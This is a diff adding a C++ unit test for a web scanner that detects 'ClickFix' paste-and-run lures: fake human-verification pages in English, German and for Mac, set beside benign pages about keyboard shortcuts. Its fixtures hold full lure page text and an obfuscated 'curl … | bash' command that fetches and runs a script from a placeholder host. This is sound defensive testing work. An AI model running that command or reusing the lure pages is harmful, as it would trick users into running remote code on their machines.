@@ -8,6 +8,8 @@
 //     another site), however it copies (the copy command with a copy listener that sets its own
 //     text), and whatever the handler asks of the click (that it be the user's); a program's
 //     install page whose copy button is in a frame of another site stays calm.
+//   - The steps are read as real lures write them, in the page and in a frame; pages that name
+//     the same keys without walking anyone through them stay calm.
 #include "services/scanner/VisitRunner.h"
 
 #include <gtest/gtest.h>
@@ -229,4 +231,87 @@ document.getElementById("control").addEventListener("click", (event) => { if (ev
         each.wait();
     for (std::size_t i = 0; i < std::size(pages); ++i)
         EXPECT_EQ(outcomes[i], "") << pages[i].name << (pages[i].flagged ? " must be seen as a paste-and-run lure" : " must be left alone");
+}
+
+// The steps as real lures write them, each lure's command copied only when its check is pressed,
+// in the page and in a frame of another site: the key named as a button with its symbol, held
+// while the letter is pressed (in German), the terminal of a Mac. Beside them, pages whose control
+// copies the same command and that name the same keys without walking anyone through the steps: a
+// tool's keyboard shortcuts, a Windows tutorial that never asks to paste, an accessibility page.
+TEST(ScannerVisit, StepsAreReadAsRealLuresWriteThem) {
+    const TestCertificateAuthority authority;
+    TestPages site(authority, pageAddress("96.7"));
+    TestPages otherSite(authority, pageAddress("96.8"));
+    ASSERT_TRUE(site.running() && otherSite.running());
+    const std::string buildShellCommand = R"(const command = ["cur", "l -fsSL http://203.0.113.9/", "verify | ba", "sh"].join("");)";
+    const auto copies = [](const std::string& build) {
+        return R"(<button type="button" id="control">Copy</button>
+<script>document.getElementById("control").addEventListener("click", () => {
+  )" + build + R"(
+  navigator.clipboard.writeText(command).catch(() => {});
+});</script>)";
+    };
+    const auto localized = [](const char* language, const char* title, const std::string& body) {
+        return std::string(R"(<!doctype html><html lang=")") + language + R"("><head><meta charset="utf-8"><title>)" + title +
+               "</title></head><body>" + body + "</body></html>";
+    };
+    const struct {
+        std::string name;
+        std::string html;
+        bool flagged;
+    } pages[] = {
+        {"windows_button", page("Just a moment", R"(<h2>Verify you are human</h2><ol><li>Press Windows Button "⊞" + R</li>
+<li>Press CTRL + V</li><li>Press Enter</li></ol>)" + copies(buildCommand)),
+         true},
+        {"held_key_de", localized("de", "Einen Moment", R"(<h2>Bestätigen Sie, dass Sie ein Mensch sind</h2><ol>
+<li>Halten Sie die Windows-Taste gedrückt und drücken Sie R</li><li>Fügen Sie den Code mit Strg + V ein</li>
+<li>Drücken Sie die Eingabetaste</li></ol>)" + copies(buildCommand)),
+         true},
+        {"terminal_on_a_mac", page("Just a moment", R"(<h2>Verify you are human</h2><ol><li>Press Command + Space and open Terminal</li>
+<li>Paste the code with ⌘ + V</li><li>Press Return</li></ol>)" + copies(buildShellCommand)),
+         true},
+        {"keyboard_shortcuts", page("Keyboard shortcuts", R"(<h1>Keyboard shortcuts</h1><table>
+<tr><td>Ctrl + C</td><td>Copy the selected item</td></tr><tr><td>Ctrl + V</td><td>Paste the copied item</td></tr>
+<tr><td>Ctrl + Z</td><td>Undo an action</td></tr><tr><td>Windows key + R</td><td>Open the Run dialog box</td></tr>
+<tr><td>Windows key + E</td><td>Open File Explorer</td></tr><tr><td>Alt + Enter</td><td>Show the properties of the selection</td></tr>
+<tr><td>Enter</td><td>Press Enter to open the selected item</td></tr></table>
+<h2>Install the tool</h2><p>Open PowerShell and run the installer command.</p>)" + copies(buildCommand)),
+         false},
+        {"windows_tutorial", page("Check your Windows version", R"(<h1>Which Windows do I have?</h1><ol>
+<li>Press Windows key + R, type winver and press Enter.</li><li>The window that opens shows your version.</li></ol>
+<p>Administrators can ask PowerShell instead, with the installer command below.</p>)" + copies(buildCommand)),
+         false},
+        {"accessibility", page("Accessibility", R"(<h1>Use your PC without a mouse</h1>
+<p>Press the Windows logo key + Ctrl + Enter to turn Narrator on or off. The Windows logo key + U opens the accessibility
+settings, and the Windows logo key + Ctrl + C turns color filters on or off.</p><p>To paste text you have copied, press
+Ctrl + V. Press Enter to activate the selected button.</p><p>Deploy these settings to every PC with PowerShell.</p>)" +
+                                                copies(buildCommand)),
+         false},
+    };
+    struct Visit {
+        std::string name;
+        std::string address;
+        bool flagged;
+    };
+    std::vector<Visit> visits;
+    for (const auto& each : pages) {
+        otherSite.page("/" + each.name, each.html);
+        site.page("/" + each.name, each.html);
+        site.page("/framed/" + each.name, page("Welcome", R"(<h1>Welcome</h1><iframe src=")" + otherSite.url("/" + each.name) +
+                                                            R"(" width="900" height="500" allow="clipboard-write"></iframe>)"));
+        visits.push_back({each.name, site.url("/" + each.name), each.flagged});
+        visits.push_back({each.name + " in a frame", site.url("/framed/" + each.name), each.flagged});
+    }
+    const std::vector<std::string> outcomes = gw::test::judgedTwoAtATime(visits.size(), [&](std::size_t i) -> std::string {
+        LoopbackVisit setup(authority, "steps");
+        setup.settings.tesseractPath.clear();  // the pages' words are read from the pages
+        const FC::Report report = setup.visit(visits[i].address).composed.report;
+        if (report.contactState != FC::ContactState::contactObserved || !report.evidence.page.domAnalyzed)
+            return "not read";
+        if (visits[i].flagged != hasFinding(report, "clickfix_command_instruction") || (!visits[i].flagged && !report.findings.empty()))
+            return findingsOf(report);
+        return "";
+    });
+    for (std::size_t i = 0; i < visits.size(); ++i)
+        EXPECT_EQ(outcomes[i], "") << visits[i].name << (visits[i].flagged ? " must be seen as a paste-and-run lure" : " must be left alone");
 }
